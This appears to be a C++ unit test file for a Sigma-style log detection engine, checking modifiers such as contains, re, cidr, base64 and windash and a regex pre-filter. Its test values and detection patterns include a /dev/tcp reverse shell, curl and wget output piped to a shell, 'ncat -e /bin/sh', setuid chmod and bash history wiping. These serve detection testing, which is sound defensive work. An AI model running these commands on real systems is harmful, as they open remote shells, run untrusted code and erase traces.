// Value modifiers and wildcards, through the engine: a one-rule set matched
// against one event with one field (or none) and a line.
#include <memory>
#include <string>
#include <utility>
#include <vector>

#include <gtest/gtest.h>

#include "sigma/modifier.h"
#include "sigma/sigma.h"
#include "sigma/tree.h"

namespace zorva::sigma {
namespace {

// Product linux with a File: source under /var/log/. Every event below sets a path there so that
// the one rule applies to it.
const char* kSources = "logsources:\n  all:\n    product: linux\n    sources: ['File:/var/log/']\n";

// The detection text is appended after a fixed title and logsource, so callers pass YAML already
// indented as members of detection. Failures use EXPECT rather than ASSERT, because ASSERT cannot
// be used in a function that returns a value; the engine is returned whatever happened.
std::unique_ptr<Engine> engineWith(const std::string& detection) {
  auto e = std::make_unique<Engine>();
  EXPECT_TRUE(e->AddLogSources(kSources).ok());
  Status s = e->AddRules("title: t\nlogsource: {product: linux}\ndetection:\n" + detection);
  EXPECT_TRUE(s.ok()) << s.message();
  s = e->Compile();
  EXPECT_TRUE(s.ok()) << s.message();
  return e;
}

struct ModCase {
  const char* selection;  // YAML flow mapping or list of the search identifier "s"
  const char* line;
  const char* field;  // value of field F; nullptr: no field
  bool match;
};

class ModifierTest : public ::testing::TestWithParam<ModCase> {};

TEST_P(ModifierTest, Matches) {
  const ModCase& c = GetParam();
  // Four spaces put s and condition inside detection; the selection text is inserted exactly as
  // written.
  auto e = engineWith(std::string("    s: ") + c.selection + "\n    condition: s\n");
  // A skipped rule would let every no-match row pass for the wrong reason. The [0] in the message
  // is only evaluated when the check fails, that is, when the list is not empty.
  ASSERT_TRUE(e->SkippedRules().empty()) << e->SkippedRules()[0].Reason;
  Event ev;
  ev.File = "/var/log/syslog";
  ev.Raw = c.line;
  if (c.field) ev.Data.push_back({"F", c.field});
  // Requiring a count of one, not just a non-empty result, also catches a rule reported twice.
  EXPECT_EQ(e->Scan(ev).size(), c.match ? 1u : 0u) << c.selection << " / " << c.line << " / "
                                                    << (c.field ? c.field : "(none)");
}

// Keyword rows search Raw and leave F out; field rows leave Raw empty. Keywords are expected to
// match anywhere in the line, ignoring letter case. ? stands for exactly one character, a
// backslash makes * and ? literal, a doubled backslash is one backslash, and a backslash before a
// letter is kept. Base64 is compared with case, windash accepts / and an en dash but not +, and
// cidr refuses text that is not an address.
INSTANTIATE_TEST_SUITE_P(
    Cases, ModifierTest,
    ::testing::Values(
        // Keyword wildcards and escapes.
        ModCase{"['cat /dev/null >*sh_history']", "x cat /dev/null > /root/.bash_history", nullptr, true},
        ModCase{"['cat /dev/null >*sh_history']", "x cat /dev/null > /root/.bash_hist", nullptr, false},
        ModCase{"['a?c']", "xx ABC yy", nullptr, true},
        ModCase{"['a?c']", "xx ac yy", nullptr, false},
        ModCase{"['a\\*c']", "a*c", nullptr, true},
        ModCase{"['a\\*c']", "abc", nullptr, false},
        ModCase{"['a\\?c']", "abc", nullptr, false},
        ModCase{"['c:\\\\x']", "c:\\x", nullptr, true},
        ModCase{"['c:\\windows']", "c:\\windows", nullptr, true},
        ModCase{"{'|all': [foo, 'b*r']}", "bar foo", nullptr, true},
        ModCase{"{'|all': [foo, 'b*r']}", "foo", nullptr, false},
        ModCase{"{'|re': 'ab+c$'}", "xabbbc", nullptr, true},
        ModCase{"{'|re': 'ab+c$'}", "xABBBC", nullptr, false},
        ModCase{"{'|cased': 'Foo'}", "a Foo b", nullptr, true},
        ModCase{"{'|cased': 'Foo'}", "a foo b", nullptr, false},
        // Position modifiers, with wildcards, without letter case.
        ModCase{"{F|contains: 'Bin/Ba'}", "", "/usr/bin/bash", true},
        ModCase{"{F|contains: 'sbin'}", "", "/usr/bin/bash", false},
        ModCase{"{F|startswith: '/usr/'}", "", "/USR/bin", true},
        ModCase{"{F|startswith: '/usr/'}", "", "/opt/usr/", false},
        ModCase{"{F|endswith: '.sh'}", "", "run.SH", true},
        ModCase{"{F|endswith: '.sh'}", "", "run.sh.bak", false},
        ModCase{"{F|endswith: 'x.sh'}", "", "xash", false},  // a dot is a dot
        ModCase{"{F|startswith: '/home/*/public_html/'}", "", "/home/bob/public_html/x.php", true},
        ModCase{"{F|contains: 'a?c'}", "", "zzabczz", true},
        ModCase{"{F|contains|cased: 'ABC'}", "", "xabcx", false},
        ModCase{"{F|contains|cased: 'ABC'}", "", "xABCx", true},
        // Lists: any value; all values with "all".
        ModCase{"{F|contains: [foo, bar]}", "", "xbarx", true},
        ModCase{"{F|contains|all: [foo, bar]}", "", "xbarx", false},
        ModCase{"{F|contains|all: [foo, bar]}", "", "bar foo", true},
        ModCase{"{F|all|contains: [foo, bar]}", "", "bar foo", true},
        // Regular expressions: case-sensitive unless i.
        ModCase{"{F|re: '(^|/)\\.[^./]'}", "", "/tmp/.x", true},
        ModCase{"{F|re: '(^|/)\\.[^./]'}", "", "/tmp/x.y", false},
        ModCase{"{F|re: '^ABC'}", "", "abc", false},
        ModCase{"{F|re|i: '^ABC'}", "", "abc", true},
        ModCase{"{F|re|s: 'a.b'}", "", "a\nb", true},
        ModCase{"{F|re: 'a.b'}", "", "a\nb", false},
        // Existence.
        ModCase{"{F|exists: true}", "", "x", true},
        ModCase{"{F|exists: true}", "", nullptr, false},
        ModCase{"{F|exists: false}", "", nullptr, true},
        ModCase{"{F|exists: false}", "", "x", false},
        // Numbers.
        ModCase{"{F|gt: 10}", "", "11", true},
        ModCase{"{F|gt: 10}", "", "10", false},
        ModCase{"{F|gte: 10}", "", "10", true},
        ModCase{"{F|lt: 2.5}", "", "2.4", true},
        ModCase{"{F|lte: 2.5}", "", "2.6", false},
        ModCase{"{F|gt: 10}", "", "eleven", false},
        // Networks.
        ModCase{"{F|cidr: 10.0.0.0/8}", "", "10.20.30.40", true},
        ModCase{"{F|cidr: 10.0.0.0/8}", "", "11.0.0.1", false},
        ModCase{"{F|cidr: '192.168.1.0/25'}", "", "192.168.1.127", true},
        ModCase{"{F|cidr: '192.168.1.0/25'}", "", "192.168.1.128", false},
        ModCase{"{F|cidr: ['2001:db8::/32', 10.0.0.0/8]}", "", "2001:db8:1::5", true},
        ModCase{"{F|cidr: '2001:db8::/32'}", "", "2001:db9::5", false},
        ModCase{"{F|cidr: 10.0.0.0/8}", "", "not an address", false},
        // Windows dashes.
        ModCase{"{F|windash|contains: ' -enc '}", "", "powershell /enc abc", true},
        ModCase{"{F|windash|contains: ' -enc '}", "", "powershell \xE2\x80\x93" "enc abc", true},
        ModCase{"{F|windash|contains: ' -enc '}", "", "powershell +enc abc", false},
        // Base64.
        ModCase{"{F|base64: 'http://'}", "", "aHR0cDovLw==", true},
        ModCase{"{F|base64|contains: 'http://'}", "", "xxaHR0cDovLw==", true},
        ModCase{"{F|base64|contains: 'http://'}", "", "AHR0CDOVLW==", false},
        ModCase{"{F|base64offset|contains: 'http://'}", "", "aHR0cDovL2V4YW1wbGU=", true},
        ModCase{"{F|base64offset|contains: 'http://'}", "", "eCBodHRwOi8vZXhhbXBsZQ==", true},
        ModCase{"{F|base64offset|contains: 'http://'}", "", "eHkgaHR0cDovL2V4YW1wbGU=", true},
        ModCase{"{F|base64offset|contains: 'http://'}", "", "eHkgZnRwOi8vZXhhbXBsZQ==", false},
        // A field condition on an absent field is false, with modifiers too.
        ModCase{"{F|contains: x}", "x", nullptr, false}));

// The first rule has an unknown modifier and the second a combination that is not allowed. Compile
// is still expected to succeed, with both rules listed in SkippedRules in the order written. Only
// the keyword rule may match an event that the other two selections would also fit.
TEST(ModifierTest, UnknownModifierSkipsTheRuleOnly) {
  Engine e;
  ASSERT_TRUE(e.AddLogSources(kSources).ok());
  ASSERT_TRUE(e.AddRules("title: odd\nlogsource: {product: linux}\n"
                         "detection: {s: {F|utf16le|base64: x}, condition: s}\n"
                         "---\n"
                         "title: chain\nlogsource: {product: linux}\n"
                         "detection: {s: {F|re|contains: x}, condition: s}\n"
                         "---\n"
                         "title: fine\nlogsource: {product: linux}\n"
                         "detection: {k: [x], condition: k}\n")
                  .ok());
  ASSERT_TRUE(e.Compile().ok());
  ASSERT_EQ(e.SkippedRules().size(), 2u);
  EXPECT_EQ(e.SkippedRules()[0].Rule->Title, "odd");
  EXPECT_EQ(e.SkippedRules()[0].Reason, "unknown modifier 'utf16le'");
  EXPECT_EQ(e.SkippedRules()[1].Reason, "unsupported modifier combination 're|contains'");
  Event ev;
  ev.File = "/var/log/syslog";
  ev.Raw = "x";
  ev.Data.push_back({"F", "x"});
  auto ms = e.Scan(ev);
  ASSERT_EQ(ms.size(), 1u);
  EXPECT_EQ(ms[0].Rule->Title, "fine");
}

// Unlike an unknown modifier, a value that cannot take its modifier's form makes Compile fail for
// the whole engine. The three values are an unbalanced group, a /33 IPv4 prefix and a word for gt;
// a fresh engine per value keeps the failures apart.
TEST(ModifierTest, BadValuesFailCompilation) {
  for (const char* sel : {"{F|re: '(a'}", "{F|cidr: 10.0.0.0/33}", "{F|gt: ten}"}) {
    Engine e;
    ASSERT_TRUE(e.AddLogSources(kSources).ok());
    ASSERT_TRUE(e.AddRules(std::string("title: t\ndetection:\n    s: ") + sel + "\n    condition: s\n").ok());
    EXPECT_FALSE(e.Compile().ok()) << sel;
  }
}

TEST(ModifierTest, MatchedStringsNameTheFieldWithoutModifiers) {
  // Both s and k must hold. F ends with sh, and the line holds ab (found as AB, ignoring case) and
  // text matching c*d (cxd).
  auto e = engineWith("    s: {F|endswith: sh}\n    k: {'|all': [ab, 'c*d']}\n    condition: s and k\n");
  Event ev;
  ev.File = "/var/log/syslog";
  ev.Raw = "AB cxd";
  ev.Data.push_back({"F", "/bin/bash"});
  auto ms = e->Scan(ev);
  ASSERT_EQ(ms.size(), 1u);
  // Field hits show as $ with the field name stripped of |endswith and the event's value quoted.
  // Keyword hits show as @Keyword with the rule's own pattern, here with s before k.
  EXPECT_EQ(ms[0].MatchedStrings, "$F: '/bin/bash', @Keyword: ab, @Keyword: c*d");
}

TEST(ModifierTest, KeywordsAlsoSearchValuesOutsideTheLine) {
  auto e = engineWith("    k: ['.bash_history']\n    condition: k\n");
  Event ev;
  ev.File = "/var/log/audit/audit.log";
  // The path is in this line only as hex, so searching Raw alone finds nothing and the first scan
  // must stay empty.
  ev.Raw = "type=EXECVE msg=audit(1.2:3): argc=2 a0=\"rm\" a1=2F726F6F742F2E626173685F686973746F727920";
  EXPECT_TRUE(e->Scan(ev).empty());
  // Data is set by hand to the decoded value with InRaw false, and the second scan shows that
  // keywords also search such values. The trailing blank is part of the decoded text.
  ev.Data = {{"a1", "/root/.bash_history ", false}};
  EXPECT_EQ(e->Scan(ev).size(), 1u);
}

// A rule whose only condition is a regular expression is gated on the
// texts every match of the expression holds: the gate must let through
// every value the expression matches (alternations, flags, optional parts,
// classes, the Kelvin sign that "(?i)k" matches) and drop the others.
struct RegexGateCase {
  const char* field;  // "CommandLine|re..." and its value, in YAML
  bool gated;         // whether the rule gets a literal gate
  std::vector<std::pair<const char*, bool>> values;  // value, whether it matches
};

// Each case compiles the same rule twice, once with the pre-filter off, and both engines must give
// the expected result for every value. A gate that dropped a real match fails only on the
// pre-filter-on side, and the message names that side.
TEST(ModifierTest, RegexRulesAreGatedOnTheTextsTheirMatchesHold) {
  const std::vector<RegexGateCase> cases = {
      {R"(CommandLine|re: -(W|R)\s?(\s|"|')([0-9a-fA-F]{2}\s?){2,20}(\s|"|'))",
       true,
       {{"pnscan -W \"aa bb cc\" 10.0.0.0/8 22", true}, {"pnscan -R 'AB CD' 10.0.0.1", true},
        {"pnscan -w \"aa bb\" x", false}, {"ls -la /tmp", false}, {"rm -rf /tmp/x", false}}},
      {R"(CommandLine|re: (curl|wget) .*\|\s*(ba)?sh)",
       true,
       {{"curl http://x/i.sh | bash", true}, {"wget -qO- x|sh", true}, {"WGET x | sh", false}, {"curl x", false}}},
      {R"(CommandLine|re|i: nc(at)? -e)", true,
       {{"NCAT -e /bin/sh 1.2.3.4 80", true}, {"/bin/Nc -e sh", true}, {"nc -l 80", false}}},
      {R"(CommandLine|re: (?i)base64 -d)", true, {{"BASE64 -D x", true}, {"base64 x", false}}},
      {R"(CommandLine|re: chmod\s+(u\+)?s)", true,
       {{"chmod u+s /tmp/x", true}, {"chmod  s x", true}, {"chown u+s x", false}}},
      {R"(CommandLine|re: /dev/(tcp|udp)/[0-9.]+/[0-9]+)", true,
       {{"bash -i >& /dev/tcp/1.2.3.4/80 0>&1", true}, {"cat /dev/udp/10.0.0.1/53", true}, {"/dev/null", false}}},
      {R"(CommandLine|re: ABC[0-9])", true, {{"xxABC1", true}, {"xxabc1", false}}},
      {R"(CommandLine|re|i: kill -9)", true,
       {{"\xe2\x84\xaaill -9 1", true}, {"KILL -9 1", true}, {"pkill x", false}}},
      {R"(CommandLine|re: ^.{40,}$)", false, {{"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx", true}, {"short", false}}},
      {R"(CommandLine|re: a|[0-9]{3})", false, {{"123", true}, {"a", true}, {"bb", false}}},
  };
  for (const RegexGateCase& c : cases) {
    auto fast = engineWith(std::string("    s:\n      ") + c.field + "\n    condition: s\n");
    auto slow = engineWith(std::string("    s:\n      ") + c.field + "\n    condition: s\n");
    slow->UsePrefilter(false);
    ASSERT_EQ(fast->Matchers().size(), 1u) << c.field;
    // The last two expressions get no gate: .{40,} has no fixed text at all, and the [0-9]{3}
    // branch matches without the a of the other branch.
    EXPECT_EQ(RequiredLiterals(*fast->Matchers()[0]->root).has_value(), c.gated) << c.field;
    for (const auto& [value, want] : c.values) {
      for (Engine* e : {fast.get(), slow.get()}) {
        Event ev;
        ev.File = "/var/log/syslog";
        // The value is prefixed in Raw so that the line is more than the field value, and the
        // field is marked as written in the line.
        ev.Raw = std::string("proc: ") + value;
        ev.Data.push_back({"CommandLine", value, true});
        EXPECT_EQ(e->Scan(ev).size(), want ? 1u : 0u)
            << c.field << " / " << value << (e == fast.get() ? " (pre-filter on)" : " (pre-filter off)");
      }
    }
  }
}

TEST(ModifierTest, ParseModifiers) {
  // The result is a set of flags. For modifiers that combine, the order of the names does not
  // matter, as the F|all|contains row above also shows.
  auto m = ParseModifiers("contains|all|cased");
  ASSERT_TRUE(m.ok());
  EXPECT_TRUE(m.value().contains && m.value().all && m.value().cased);
  // Two position modifiers together are refused as a combination, and the message names both.
  EXPECT_EQ(ParseModifiers("contains|startswith").error(), "unsupported modifier combination 'contains|startswith'");
  EXPECT_EQ(ParseModifiers("expand").error(), "unknown modifier 'expand'");
  EXPECT_EQ(ParseModifiers("i").error(), "unknown modifier 'i'");  // only after re
}

// There is one text per position of the value inside a three-byte group of the encoding. Each
// keeps only the characters that do not depend on the neighbouring bytes, so each is shorter than
// the full encoding, which Base64 pads with =.
TEST(ModifierTest, Base64OffsetVariants) {
  EXPECT_EQ(Base64OffsetVariants("http://"), (std::vector<std::string>{"aHR0cDovL", "h0dHA6Ly", "odHRwOi8v"}));
  EXPECT_EQ(Base64("ab"), "YWI=");
}

TEST(ModifierTest, WindashVariants) {
  // Two dash-led words with five forms each give 25 = 5 × 5 variants. Index 6 = 1 × 5 + 1 takes
  // the second form for both words, which the expectation shows is /, with - first at index 0.
  auto v = WindashVariants("a -b /c");
  EXPECT_EQ(v.size(), 25u);
  EXPECT_EQ(v[0], "a -b -c");
  EXPECT_EQ(v[6], "a /b /c");
  EXPECT_EQ(WindashVariants("a-b").size(), 1u);  // not at the start of a word
}

}  // namespace
}  // namespace zorva::sigma
